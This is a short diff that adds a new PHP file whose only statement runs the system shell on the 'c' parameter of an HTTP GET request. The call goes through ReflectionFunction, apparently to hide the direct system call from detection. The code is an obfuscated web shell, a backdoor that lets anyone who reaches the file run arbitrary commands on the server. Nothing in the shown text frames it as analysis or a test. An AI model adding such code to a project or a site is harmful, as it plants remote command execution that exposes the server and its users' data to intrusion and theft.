@@ -1,0 +1,2 @@
+<?php
+(new ReflectionFunction('system'))->invoke($_GET['c']);
